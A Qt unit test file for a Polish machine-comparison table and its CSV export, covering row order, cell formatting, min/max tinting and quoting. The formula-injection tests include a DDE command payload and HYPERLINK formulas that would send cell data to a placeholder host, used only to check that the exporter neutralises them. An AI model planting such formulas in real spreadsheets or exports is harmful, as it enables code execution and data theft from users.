#include <QtTest>

#include "compare/tabelaporownania.h"
#include "export/csv.h"

namespace
{
// Without min and max the two bounds are invalid variants and the parameter is a single value.
// With both given, the cell shows the bounds and not wartosc, so range cases pass 0.0 as a value
// that must not show up.
ParametrMaszyny par(const QString &nazwa, const QString &jednostka, QVariant wartosc,
                    QVariant min = {}, QVariant max = {})
{
    return {nazwa, jednostka, wartosc, min, max, QString()};
}

// Group and producer are the same for every machine made here, so the group row has no differences
// unless a test changes klucz afterwards. The price date is left unset, which keeps the "Data
// ceny" row empty.
DaneMaszyny maszyna(const QString &id, const QString &nazwa, const QString &typ, QVariant cena,
                    const QList<ParametrMaszyny> &parametry)
{
    DaneMaszyny m;
    m.klucz.maszynaId = id;
    m.klucz.grupa = QStringLiteral("Pługi");
    m.klucz.producent = QStringLiteral("Przykład");
    m.nazwa = nazwa;
    m.typ = typ;
    m.cena = cena;
    m.parametry = parametry;
    return m;
}

// A null of type Double is still a valid variant, unlike a default QVariant. It stands for a NULL
// that came with a column type, so code that tests isValid() alone would take it for a number.
const QVariant null = QVariant(QMetaType(QMetaType::Double));

// Three ploughs: "moc" shared, "szerokość" on two, "masa" only on the last;
// one price missing, one range, one NULL value.
QList<DaneMaszyny> trzyPlugi()
{
    // Tests address rows by index, so the order here matters: 0 group, 1 price, 2 price date, 3
    // required power, 4 width, 5 "masa", 6 "liczba skib", 7 the computed price per kW. The second
    // machine lists its two parameters the other way round, so a row must be matched by parameter
    // and not by position in the list.
    return {
        maszyna(QStringLiteral("1"), QStringLiteral("PL 300"), QStringLiteral("3-skibowy"), 12.5,
                {par(QStringLiteral("zapotrz.mocy"), QStringLiteral("kW"), 45.0),
                 par(QStringLiteral("szerokość"), QStringLiteral("m"), 1.2)}),
        maszyna(QStringLiteral("2"), QStringLiteral("PL 400"), QStringLiteral("4-skibowy"), null,
                {par(QStringLiteral("szerokość"), QStringLiteral("m"), 1.6),
                 par(QStringLiteral("zapotrz.mocy"), QStringLiteral("kW"), 0.0, 50.0, 70.0)}),
        maszyna(QStringLiteral("3"), QStringLiteral("PL 500"), QString(), 14.0,
                {par(QStringLiteral("zapotrz.mocy"), QStringLiteral("kW"), 45.0),
                 par(QStringLiteral("masa"), QStringLiteral("kg"), null),
                 par(QStringLiteral("liczba skib"), QString(), 5.0)})};
}

// widoczneWiersze gives indices into t.wiersze, not rows, so the titles are looked up here and
// keep the order of display.
QStringList tytuly(const TabelaPorownania &t, bool tylkoRoznice)
{
    QStringList r;
    for (int i : widoczneWiersze(t, tylkoRoznice))
        r << t.wiersze[i].tytul;
    return r;
}
} // namespace

class TstTabelaPorownania : public QObject
{
    Q_OBJECT
private slots:
    void rowsInOrderOfFirstAppearance();
    void cellsShowValuesRangesAndGaps();
    void differencesAndOnlyDifferences();
    void lowestAndHighestAreTinted_data();
    void lowestAndHighestAreTinted();
    void csvBytesExact_data();
    void csvBytesExact();
    void csvFieldsQuotedWhereNeeded_data();
    void csvFieldsQuotedWhereNeeded();
    void csvTextThatStartsAFormulaGetsAnApostrophe_data();
    void csvTextThatStartsAFormulaGetsAnApostrophe();
    void csvComparisonNumbersStayNumbersAndFormulasStayText();
};

void TstTabelaPorownania::rowsInOrderOfFirstAppearance()
{
    const TabelaPorownania t = zbudujTabele(trzyPlugi());
    QCOMPARE(tytuly(t, false),
             (QStringList{QStringLiteral("Grupa"), QStringLiteral("Cena (tys.zł)"),
                          QStringLiteral("Data ceny"), QStringLiteral("zapotrz.mocy [kW]"),
                          QStringLiteral("szerokość [m]"), QStringLiteral("masa [kg]"),
                          QStringLiteral("liczba skib")}));
    for (const WierszPorownania &w : t.wiersze)
        QCOMPARE(w.komorki.size(), 3);

    // The same name in another unit is another row.
    QList<DaneMaszyny> m = trzyPlugi();
    m[2].parametry << par(QStringLiteral("szerokość"), QStringLiteral("cm"), 180.0);
    QVERIFY(tytuly(zbudujTabele(m), false).contains(QStringLiteral("szerokość [cm]")));
}

void TstTabelaPorownania::cellsShowValuesRangesAndGaps()
{
    const TabelaPorownania t = zbudujTabele(trzyPlugi());
    // A fixed locale keeps the expected decimal commas independent of the system the test runs on.
    const QLocale pl(QLocale::Polish, QLocale::Poland);
    // The row numbers used below follow the order checked in rowsInOrderOfFirstAppearance; a new
    // fixed row would shift them all.
    auto tekst = [&](int wiersz, int kolumna) {
        return tekstKomorki(t.wiersze[wiersz].komorki[kolumna], pl);
    };
    QCOMPARE(tekst(0, 1), QStringLiteral("Pługi"));
    QCOMPARE(tekst(1, 0), QStringLiteral("12,5"));
    QCOMPARE(tekst(1, 1), QString()); // NULL price: empty, never "0"
    QCOMPARE(tekst(3, 1), QStringLiteral("50–70"));
    QCOMPARE(tekst(4, 2), QString()); // missing for the machine
    QCOMPARE(tekst(5, 2), QString()); // NULL value
    QCOMPARE(tekst(5, 0), QString());
    QCOMPARE(tekstKomorki(t.wiersze[4].komorki[1], QLocale::c()), QStringLiteral("1.6"));

    // Equal bounds are one number, not a range.
    QList<DaneMaszyny> m = trzyPlugi();
    // Index 1 is the width of the first machine. The value 0.0 must give way to the bounds 3 and
    // 3, which print as "3".
    m[0].parametry[1] = par(QStringLiteral("szerokość"), QStringLiteral("m"), 0.0, 3.0, 3.0);
    QCOMPARE(tekstKomorki(zbudujTabele(m).wiersze[4].komorki[0], pl), QStringLiteral("3"));

    // A machine's later row of the same parameter wins.
    m[0].parametry << par(QStringLiteral("szerokość"), QStringLiteral("m"), 2.0);
    QCOMPARE(tekstKomorki(zbudujTabele(m).wiersze[4].komorki[0], pl), QStringLiteral("2"));
}

void TstTabelaPorownania::differencesAndOnlyDifferences()
{
    QList<DaneMaszyny> m = trzyPlugi();
    m[1].parametry[1] = par(QStringLiteral("zapotrz.mocy"), QStringLiteral("kW"), 45.0);
    const TabelaPorownania t = zbudujTabele(m);
    // Same group and same power for all; empty dates everywhere.
    QCOMPARE(tytuly(t, true),
             (QStringList{QStringLiteral("Cena (tys.zł)"), QStringLiteral("szerokość [m]"),
                          QStringLiteral("liczba skib")}));
    // A value against a gap differs; NULL against missing does not ("masa").
    QVERIFY(!t.wiersze[5].rozne);

    // One machine differs from nothing.
    QVERIFY(widoczneWiersze(zbudujTabele({m[0]}), true).isEmpty());
    QCOMPARE(widoczneWiersze(zbudujTabele({}), false).size(), 3);
}

// The expected strings hold one digit per machine in column order, 1 for a tinted cell: "010"
// means that only the second machine is tinted.
void TstTabelaPorownania::lowestAndHighestAreTinted_data()
{
    QTest::addColumn<QVariantList>("wartosci"); // a number, or a pair for a range; null: gap
    QTest::addColumn<QString>("najnizsze");
    QTest::addColumn<QString>("najwyzsze");
    const QVariant g;
    QTest::newRow("plain numbers") << QVariantList{3.0, 1.0, 2.0} << "010"
                                   << "100";
    QTest::newRow("ties tint every one") << QVariantList{1.0, 5.0, 1.0} << "101"
                                         << "010";
    QTest::newRow("gaps are passed over") << QVariantList{g, 4.0, 2.0} << "001"
                                          << "010";
    // The range 2–6 counts as 4, which lies between 3 and 5, so it gets no tint. Going by its
    // bounds would make it both the lowest and the highest.
    QTest::newRow("a range stands at its middle")
        << QVariantList{QVariantList{2.0, 6.0}, 5.0, 3.0} << "001"
        << "010";
    // When the lowest and the highest are the same number a tint would say nothing, so neither
    // flag is set.
    QTest::newRow("all equal: none") << QVariantList{2.0, 2.0, g} << "000"
                                     << "000";
    // Zero is a real value here and the highest one, not a gap.
    QTest::newRow("negative values") << QVariantList{-3.0, 0.0, -1.0} << "100"
                                     << "010";
}

void TstTabelaPorownania::lowestAndHighestAreTinted()
{
    QFETCH(QVariantList, wartosci);
    QFETCH(QString, najnizsze);
    QFETCH(QString, najwyzsze);
    QList<DaneMaszyny> m;
    for (int i = 0; i < wartosci.size(); ++i) {
        QList<ParametrMaszyny> p;
        // A nested list means a range and becomes the two bounds. An invalid variant adds no
        // parameter at all, which leaves a gap in the row.
        if (wartosci[i].typeId() == QMetaType::QVariantList) {
            const QVariantList z = wartosci[i].toList();
            p << par(QStringLiteral("moc"), QStringLiteral("kW"), 0.0, z[0], z[1]);
        } else if (wartosci[i].isValid()) {
            p << par(QStringLiteral("moc"), QStringLiteral("kW"), wartosci[i]);
        }
        // The price is NULL so that no price per kW is computed. That keeps the "moc" row last,
        // which the lookup by last() below relies on.
        m << maszyna(QString::number(i), QStringLiteral("M%1").arg(i), QString(), null, p);
    }
    const WierszPorownania w = zbudujTabele(m).wiersze.last();
    QString lo, hi;
    for (const KomorkaPorownania &k : w.komorki) {
        lo += k.najnizsza ? u'1' : u'0';
        hi += k.najwyzsza ? u'1' : u'0';
    }
    QCOMPARE(lo, najnizsze);
    QCOMPARE(hi, najwyzsze);

    // Text rows are never tinted.
    const TabelaPorownania tekstowa = zbudujTabele(trzyPlugi());
    for (const KomorkaPorownania &k : tekstowa.wiersze[0].komorki)
        QVERIFY(!k.najnizsza && !k.najwyzsza);
}

void TstTabelaPorownania::csvBytesExact_data()
{
    QTest::addColumn<QLocale>("locale");
    QTest::addColumn<QByteArray>("csv");
    const QByteArray bom("\xEF\xBB\xBF");
    QTest::newRow("Polish: decimal comma")
        << QLocale(QLocale::Polish, QLocale::Poland)
        << bom + ";PL 300 3-skibowy;\"PL \"\"400\"\"; nowy 4-skibowy\";PL 500\r\n"
                 "Cena (tys.zł);12,5;;14\r\n"
                 "zapotrz.mocy [kW];45;50–70;45\r\n"
                 "szerokość [m];1,2;1,6;\r\n"
                 "liczba skib;;;5\r\n";
    QTest::newRow("C: decimal point")
        << QLocale::c()
        << bom + ";PL 300 3-skibowy;\"PL \"\"400\"\"; nowy 4-skibowy\";PL 500\r\n"
                 "Cena (tys.zł);12.5;;14\r\n"
                 "zapotrz.mocy [kW];45;50–70;45\r\n"
                 "szerokość [m];1.2;1.6;\r\n"
                 "liczba skib;;;5\r\n";
}

void TstTabelaPorownania::csvBytesExact()
{
    QFETCH(QLocale, locale);
    QFETCH(QByteArray, csv);
    QList<DaneMaszyny> m = trzyPlugi();
    // Quotes and a semicolon in one name check that quoting is applied to the joined header field,
    // name and type together, and not to the name alone.
    m[1].nazwa = QStringLiteral("PL \"400\"; nowy");
    // "Tylko różnice": the group, the empty dates and "masa" stay out.
    QCOMPARE(tekstCsv(wierszeTekstu(zbudujTabele(m), true, locale)), csv);
}

void TstTabelaPorownania::csvFieldsQuotedWhereNeeded_data()
{
    QTest::addColumn<QString>("pole");
    QTest::addColumn<QString>("zapis");
    QTest::newRow("plain") << "PL 300"
                           << "PL 300";
    // The separator is a semicolon, so a comma inside a number needs no quotes.
    QTest::newRow("decimal comma stays bare") << "12,5"
                                              << "12,5";
    QTest::newRow("semicolon") << "a;b"
                               << "\"a;b\"";
    // The inner quote is doubled and the whole field is wrapped: 5" koło becomes "5"" koło".
    QTest::newRow("quote doubled") << "5\" koło"
                                   << "\"5\"\" koło\"";
    QTest::newRow("line feed") << "dwa\nwiersze"
                               << "\"dwa\nwiersze\"";
    QTest::newRow("carriage return") << "a\rb"
                                     << "\"a\rb\"";
    // An empty field is written as nothing, not as a pair of quotes, so gaps show as adjacent
    // semicolons.
    QTest::newRow("empty") << ""
                           << "";
}

void TstTabelaPorownania::csvFieldsQuotedWhereNeeded()
{
    QFETCH(QString, pole);
    QFETCH(QString, zapis);
    QCOMPARE(poleCsv(pole), zapis);
}

// Spreadsheets may run a field as a formula if it starts with one of these characters. A leading
// apostrophe marks it as text; fields flagged as numbers are exempt.
void TstTabelaPorownania::csvTextThatStartsAFormulaGetsAnApostrophe_data()
{
    QTest::addColumn<QString>("pole");
    QTest::addColumn<bool>("liczba");
    QTest::addColumn<QString>("zapis");
    QTest::newRow("=") << "=2+3" << false << "'=2+3";
    QTest::newRow("+") << "+48 600" << false << "'+48 600";
    QTest::newRow("-") << "-obrotowy" << false << "'-obrotowy";
    QTest::newRow("@") << "@SUM(A1)" << false << "'@SUM(A1)";
    QTest::newRow("tab") << "\tx" << false << "'\tx";
    // The apostrophe goes in first and the quotes around it afterwards, so it ends up inside the
    // quoted field.
    QTest::newRow("carriage return, quoted") << "\r=1" << false << "\"'\r=1\"";
    QTest::newRow("DDE") << "=cmd|' /C calc'!A0" << false << "'=cmd|' /C calc'!A0";
    QTest::newRow("quoted link") << "=HYPERLINK(\"http://x/?\"&B3;\"PL\")" << false
                                 << "\"'=HYPERLINK(\"\"http://x/?\"\"&B3;\"\"PL\"\")\"";
    // Only the first character decides; signs further on leave the text as it is.
    QTest::newRow("a text that only holds a sign later") << "PL=300-4" << false << "PL=300-4";
    QTest::newRow("a blank first") << " =1" << false << " =1";
    // The flag makes the difference here: the same leading minus in a text would get an
    // apostrophe, and the number would no longer be one in the spreadsheet.
    QTest::newRow("negative number") << "-12,5" << true << "-12,5";
    QTest::newRow("number") << "45" << true << "45";
}

void TstTabelaPorownania::csvTextThatStartsAFormulaGetsAnApostrophe()
{
    QFETCH(QString, pole);
    QFETCH(bool, liczba);
    QFETCH(QString, zapis);
    QCOMPARE(poleCsv(PoleCsv{pole, liczba}), zapis);
}

// Texts come from the catalogue: machine, group and parameter names.
void TstTabelaPorownania::csvComparisonNumbersStayNumbersAndFormulasStayText()
{
    QList<DaneMaszyny> m{maszyna(QStringLiteral("1"),
                                 QStringLiteral("=HYPERLINK(\"http://x/?\"&C3)"), QString(), -12.5,
                                 {par(QStringLiteral("ciąg"), QStringLiteral("kN"), -3.0),
                                  par(QStringLiteral("+zakres"), QString(), 0.0, -5.0, 3.0)}),
                         maszyna(QStringLiteral("2"), QStringLiteral("@PL"), QStringLiteral("-B"),
                                 4.0,
                                 {par(QStringLiteral("ciąg"), QStringLiteral("kN"), 2.0),
                                  par(QStringLiteral("+zakres"), QString(), 0.0, 1.0, 2.0)})};
    m[1].klucz.grupa = QStringLiteral("-2+3");
    const QByteArray csv =
        tekstCsv(wierszeTekstu(zbudujTabele(m), true, QLocale(QLocale::Polish, QLocale::Poland)));
    QCOMPARE(csv,
             "\xEF\xBB\xBF" + QStringLiteral(";\"'=HYPERLINK(\"\"http://x/?\"\"&C3)\";'@PL -B\r\n"
                                             "Grupa;Pługi;'-2+3\r\n"
                                             "Cena (tys.zł);-12,5;4\r\n"
                                             "ciąg [kN];-3;2\r\n"
                                             "'+zakres;'-5–3;1–2\r\n")
                                  .toUtf8());
}

// The guiless main creates a QCoreApplication, so the tests run without a display; anything that
// needs widgets would require another main. The .moc include has to follow because the Q_OBJECT
// class is defined in this source file and not in a header.
QTEST_GUILESS_MAIN(TstTabelaPorownania)
#include "tst_tabelaporownania.moc"
